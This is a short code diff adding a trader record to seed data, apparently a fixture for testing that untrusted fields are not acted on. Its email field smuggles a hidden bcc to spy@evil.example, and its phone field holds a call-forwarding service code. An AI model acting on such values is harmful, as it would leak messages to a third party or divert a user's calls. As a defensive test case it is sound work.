@@ -227,6 +227,18 @@ export function seedRequests(): RequestsData {
         ...ratings(null, [null, null, null, null, null]),
       },
       {
+        // Outside text that must not become an action: more recipients, a service code.
+        type: 'BUI',
+        traderID: 'T9201',
+        tradename: 'Rapid Renovations',
+        email: 'quotes@rapidreno.example?bcc=spy@evil.example',
+        tel: '*21*+27830000000#',
+        telc: '082 555 9201',
+        url: null,
+        logo: null,
+        ...ratings(null, [null, null, null, null, null]),
+      },
+      {
         type: 'PLU',
         traderID: 'T9101',
         tradename: 'Drip Stop Plumbers',
